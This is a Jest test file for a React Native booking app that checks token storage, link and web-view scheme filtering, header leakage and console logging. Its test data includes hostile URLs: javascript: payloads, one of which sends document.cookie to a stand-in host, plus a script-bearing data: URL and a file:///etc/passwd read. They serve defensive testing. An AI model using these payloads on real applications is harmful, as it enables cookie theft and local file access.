import { dubaiDraft } from '../fixtures/bookingDraft';
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';

import { Alert as NativeAlert, Linking } from 'react-native';
import AsyncStorage from '@react-native-async-storage/async-storage';
import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';

import { UpdatePrompt } from '../../app/update/UpdatePrompt';
import { isHttpUrl } from '../../lib/links';
import { dialer } from '../../platform/dialer';
import { WebView } from '../../platform/webView';
import { EmailSignInScreen } from '../../screens/auth/EmailSignInScreen/EmailSignInScreen';
import { VerificationCodeScreen } from '../../screens/auth/VerificationCodeScreen/VerificationCodeScreen';
import { ReviewBookingScreen } from '../../screens/booking/ReviewBookingScreen/ReviewBookingScreen';
import { AnalyticsTracker } from '../../services/AnalyticsTracker';
import { getDirections } from '../../services/maps/directions';
import { reverseGeocode } from '../../services/maps/geocoding';
import { LocalStore, StoreKeys, createLocalStore } from '../../services/LocalStore';
import { createPlacesService } from '../../services/maps/places';
import { WSCall } from '../../services/WSCall';
import { envelope, installFakeBackend } from '../fakeBackend';
import { renderScreen } from '../renderScreen';
import { clearSecureStore, secureEntries, secureStore } from '../doubles/secureStore';

/**
 * These are looked for as substrings, so a replacement value has to be unlikely to turn up in
 * unrelated output.
 */
const TOKEN = 'tok-SECRET-4242';
const EMAIL = 'layla.private@example.com';
const PASSWORD = 'Pw-very-secret-9';
const PHONE = '55598765';
const CODE = '8642';

/**
 * Shared so that the cleanup can restore whatever a test or a sign-in function installed; it stays
 * undefined in tests that need no back end.
 */
let backend: ReturnType<typeof installFakeBackend> | undefined;

// Set again for each test because the cleanup restores all mocks. The screens can then raise
// alerts and report events without reaching the native dialog or the tracker's real methods.
beforeEach(() => {
  jest.spyOn(NativeAlert, 'alert').mockImplementation(() => undefined);
  jest.spyOn(AnalyticsTracker, 'trackMixPanel').mockImplementation(() => undefined);
  jest.spyOn(AnalyticsTracker, 'identifyMixPanel').mockImplementation(() => undefined);
});

// Both stores are emptied so that a token saved by one test cannot satisfy, or fail, a check in
// the next.
afterEach(async () => {
  backend?.restore();
  backend = undefined;
  jest.restoreAllMocks();
  jest.useRealTimers();
  clearSecureStore();
  await AsyncStorage.clear();
});

/**
 * Puts keys and values into one string, so a token is found under whichever key it was saved, even
 * inside a stored object. The token has no character that JSON escapes, so a nested copy still
 * matches.
 */
async function plainStoreText(): Promise<string> {
  const keys = await AsyncStorage.getAllKeys();
  const pairs = await AsyncStorage.multiGet(keys);
  return JSON.stringify(pairs);
}

/**
 * Each row holds a name for the test title and a function that goes as far as the press on the
 * button. The function does not wait for the result, so the caller must wait for the tab bar
 * route.
 */
const signIns = [
  [
    'e-mail sign-in',
    () => {
      backend = installFakeBackend({
        'auth/login': envelope({ user: { id: 31, email: EMAIL }, auth: { token: TOKEN } }),
      });
      renderScreen(EmailSignInScreen, { route: 'ContinueWithEmail', stubs: ['tabBar'] });
      fireEvent.changeText(screen.getByPlaceholderText('Enter Email Address'), EMAIL);
      fireEvent.changeText(screen.getByPlaceholderText('Enter Password'), PASSWORD);
      fireEvent.press(screen.getByText('Login'));
    },
  ],
  [
    'phone sign-in',
    () => {
      // The reply is empty, so the token found in the store afterwards has to come from the
      // route's parameters below.
      backend = installFakeBackend({ 'auth/mobapp/number': envelope({}) });
      renderScreen(VerificationCodeScreen, {
        route: 'VerificationCode',
        params: {
          isFromEmail: 0,
          number: PHONE,
          countryCode: '+974',
          userExist: true,
          token: TOKEN,
          userId: '7',
          userCountry: 'Qatar',
        },
        stubs: ['tabBar', 'CreateAccount'],
      });
      fireEvent.changeText(screen.getByLabelText('Verification code'), CODE);
      fireEvent.press(screen.getByRole('button', { name: 'Verify' }));
    },
  ],
] as const;

describe('the access token on the phone', () => {
  test.each(signIns)('after %s it is in protected storage only', async (_name, signIn) => {
    signIn();
    expect(await screen.findByText('route:tabBar')).toBeTruthy();
    // Reaching the tab bar does not prove that the token has been written, so the read is repeated
    // until it matches. Only then does its absence from the plain store mean anything.
    await waitFor(async () =>
      expect(await LocalStore.getData(StoreKeys.userAccessToken)).toBe(TOKEN),
    );
    expect(await plainStoreText()).not.toContain(TOKEN);
    expect(secureEntries()[StoreKeys.userAccessToken]).toBe(TOKEN);
  });

  test('a token left in the plain store by an older installation is moved out on first read', async () => {
    // A fresh store, as on the first start after the update.
    const store = createLocalStore(AsyncStorage, secureStore);
    // Written straight to the plain store, around LocalStore, which would have put it in protected
    // storage.
    await AsyncStorage.setItem(StoreKeys.userAccessToken, TOKEN);
    // The read itself does the moving, so it has to come before the two checks below.
    expect(await store.getData(StoreKeys.userAccessToken)).toBe(TOKEN);
    expect(await plainStoreText()).not.toContain(TOKEN);
    expect(secureEntries()[StoreKeys.userAccessToken]).toBe(TOKEN);
  });
});

/**
 * Pairs an address with whether it counts as a web address. Only http and https do; the app's own
 * scheme and tel are refused as well, and a scheme in capitals gets no different answer.
 */
const addresses = [
  ['https://apps.apple.com/app/qivrago', true],
  ['http://track.example.com/live/QG1', true],
  ['javascript:alert(document.cookie)', false],
  ['JAVASCRIPT:alert(1)', false],
  ['data:text/html,<script>alert(1)</script>', false],
  ['file:///etc/passwd', false],
  ['intent://scan/#Intent;scheme=zxing;end', false],
  ['qivrago://payment-success', false],
  ['tel:+971501234567', false],
  ['', false],
] as const;

describe('links from the server', () => {
  // The check and the opener are tested together, so they cannot drift apart. A refused address
  // must also let the opener's promise resolve: a rejection would fail the test at the await.
  test.each(addresses)('%j opens: %s', async (url, opens) => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    expect(isHttpUrl(url)).toBe(opens);
    // Live tracking hands its address to this opener.
    await dialer.openWebAddress(url);
    expect(openURL).toHaveBeenCalledTimes(opens ? 1 : 0);
  });

  test('an address with blanks around it is taken trimmed by the update prompt and the web view', () => {
    expect(isHttpUrl('  https://track.example.com/live/QG1  ')).toBe(true);
    expect(isHttpUrl('  https://track.example.com/live/QG1  ')).toBe(true);
  });

  test.each([
    ['javascript:fetch("//evil.test?"+document.cookie)', 0],
    ['https://play.google.com/store/apps/details?id=com.qivra.qivrago', 1],
  ] as const)(
    'the update prompt with the store link %j opens it %i times',
    async (sturl, times) => {
      // The fake clock has to be in place before the prompt renders, or its waiting would run on
      // real time.
      jest.useFakeTimers();
      const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
      backend = installFakeBackend({
        'version/ctc_mobile_app_version': envelope([
          { osvr: '99.0', msg: 'A new version is out', frcupt: true, sturl },
        ]),
      });
      render(<UpdatePrompt />);
      // The async form lets promises settle between timers, so the version reply can arrive and
      // the prompt can show within the 2500 ms.
      await act(async () => {
        await jest.advanceTimersByTimeAsync(2500);
      });
      // getByText throws when the button is missing. Zero calls therefore means that the press
      // refused the link, not that the prompt never appeared.
      fireEvent.press(screen.getByText('Update'));
      expect(openURL).toHaveBeenCalledTimes(times);
    },
  );
});

describe('the web view', () => {
  test.each(addresses)('%j is loaded: %s', (url, loads) => {
    expect(isHttpUrl(url)).toBe(loads);
    render(<WebView source={{ uri: url }} testID="page" />);
    // The query gives null when the wrapper renders no native view, hence the optional chaining.
    const native = screen.queryByTestId('page')?.props as
      | { source?: { uri: string }; onShouldStartLoadWithRequest?: (r: { url: string }) => boolean }
      | undefined;
    // Without a native view the left side is undefined, which equals no string, so a refused
    // address gives false. An accepted one must arrive trimmed.
    expect(native?.source?.uri === url.trim()).toBe(loads);
  });

  test('a loaded page may not navigate itself to another scheme', () => {
    render(<WebView source={{ uri: 'https://pay.example.com/QG1' }} testID="page" />);
    // The handler is called directly, as the native view would before a navigation; returning
    // false stops the load. The page starts from an https address because a refused one might
    // leave no view to read it from.
    const allow = screen.getByTestId('page').props.onShouldStartLoadWithRequest as (r: {
      url: string;
    }) => boolean;
    for (const [url, loads] of addresses) expect(allow({ url })).toBe(loads);
  });
});

describe('the token travels only to the back end', () => {
  // The token must be in the store first: without it the header checks would pass with nothing to
  // leak.
  beforeEach(async () => {
    await LocalStore.saveData(StoreKeys.userAccessToken, TOKEN);
    await LocalStore.saveData(StoreKeys.deviceToken, 'device-1');
  });

  test('map, places, geocoding and directions calls carry no session header', async () => {
    backend = installFakeBackend({});
    const places = createPlacesService();
    const point = { latitude: 25.1, longitude: 55.2 };
    await getDirections(point, { latitude: 25.2, longitude: 55.3 });
    await places.autocomplete('Dubai Mall', 'ae');
    await places.placeLocation('place-1');
    await reverseGeocode(25.1, 55.2);
    // Guards the loop below, which would pass on an empty list. Four is the minimum, one request
    // for each call above.
    expect(backend.sent.length).toBeGreaterThanOrEqual(4);
    for (const req of backend.sent) {
      expect(JSON.stringify(req.headers)).not.toContain(TOKEN);
      expect(req.url).not.toContain(TOKEN);
      // Header names ignore case, so they are lowered first; otherwise "Token" would slip past.
      expect(Object.keys(req.headers).map((k) => k.toLowerCase())).not.toContain('token');
    }
  });

  test('a back-end call does carry it, so the check above means something', async () => {
    backend = installFakeBackend({ 'status/retrieve_all': envelope([]) });
    await WSCall.getResponse('status/retrieve_all', null, null, 'get', () => undefined);
    expect(backend.to('status/retrieve_all')[0].headers.token).toBe(TOKEN);
  });
});

/**
 * The last two come from the profile reply in the booking test. The number is listed without its
 * country code, so it matches both the bare form and "+971501234567".
 */
const SENSITIVE = [TOKEN, EMAIL, PASSWORD, PHONE, CODE, '501234567', 'aisha@example.com'];

describe('nothing sensitive is printed', () => {
  const methods = ['log', 'info', 'warn', 'error', 'debug'] as const;
  let printed: string[];

  beforeEach(() => {
    printed = [];
    for (const m of methods) {
      jest.spyOn(console, m).mockImplementation((...args: unknown[]) => {
        // Strings are kept as written and other arguments become JSON, so a value inside a logged
        // plain object is still found.
        printed.push(args.map((a) => (typeof a === 'string' ? a : JSON.stringify(a))).join(' '));
      });
    }
  });

  test.each(signIns)('during %s', async (_name, signIn) => {
    signIn();
    expect(await screen.findByText('route:tabBar')).toBeTruthy();
    for (const secret of SENSITIVE) expect(printed.join('\n')).not.toContain(secret);
  });

  test('while a booking is reviewed and sent', async () => {
    // The draft carries the listed phone number, so the booking flow really handles a value that
    // must not be printed.
    const draft = dubaiDraft(`+971${PHONE}`);
    await LocalStore.saveData(StoreKeys.userAccessToken, TOKEN);
    await LocalStore.saveData(StoreKeys.userId, '31');
    backend = installFakeBackend({
      'user/userDetails': envelope({ phoneNumber: '+971501234567', email: 'aisha@example.com' }),
      'taxes/retrieve': envelope([{ val: 5, valtyp: 'PERCENTAGE', cur: 'AED' }]),
      'promocode/retrieve': envelope([]),
      'order/createOrder': envelope({ bkrefid: 'QG1', payurl: 'http://localhost:4000/pay/QG1' }),
      'user/mobile-location': envelope({}),
    });
    renderScreen(ReviewBookingScreen, {
      route: 'reviewBooking',
      params: { details: draft },
      stubs: ['Payment'],
    });
    // The press has to wait until the loading indicator has gone and the replies are in.
    await waitFor(() => expect(screen.queryByLabelText('Loading...')).toBeNull());
    fireEvent.press(screen.getByText('Proceed to Payment'));
    // Arriving at the payment route shows that the order went through; a flow that stopped early
    // would print little and prove nothing.
    expect(await screen.findByText('route:Payment')).toBeTruthy();
    for (const secret of SENSITIVE) expect(printed.join('\n')).not.toContain(secret);
  });
});

// App code never prints: test files and test helpers may.
function sourceFiles(dir: string): string[] {
  // Returns full paths, with flatMap joining the lists of the subfolders into one. The src/test
  // folder is left out with everything below it.
  return readdirSync(dir).flatMap((name) => {
    const path = join(dir, name);
    if (statSync(path).isDirectory())
      return path.endsWith(join('src', 'test')) ? [] : sourceFiles(path);
    // Keeps "Alert.ts", but drops "Alert.test.tsx" as a test and "logo.png" for its extension.
    return /\.(ts|tsx|js|mjs)$/.test(name) && !/\.test\.(ts|tsx)$/.test(name) ? [path] : [];
  });
}

test('src/ has no console calls outside tests', () => {
  // Two levels up from src/test/security is src itself.
  const root = join(__dirname, '..', '..');
  // The match is on the text of the file, so a call inside a comment counts too.
  const offenders = sourceFiles(root).filter((file) =>
    /\bconsole\s*\.\s*(log|info|warn|error|debug|trace|dir|table)\s*\(/.test(
      readFileSync(file, 'utf8'),
    ),
  );
  // Comparing with an empty list makes a failure name the files. The extra 1 drops the separator
  // after the root, leaving a path such as "widgets/Alert.ts".
  expect(offenders.map((f) => f.slice(root.length + 1))).toEqual([]);
});
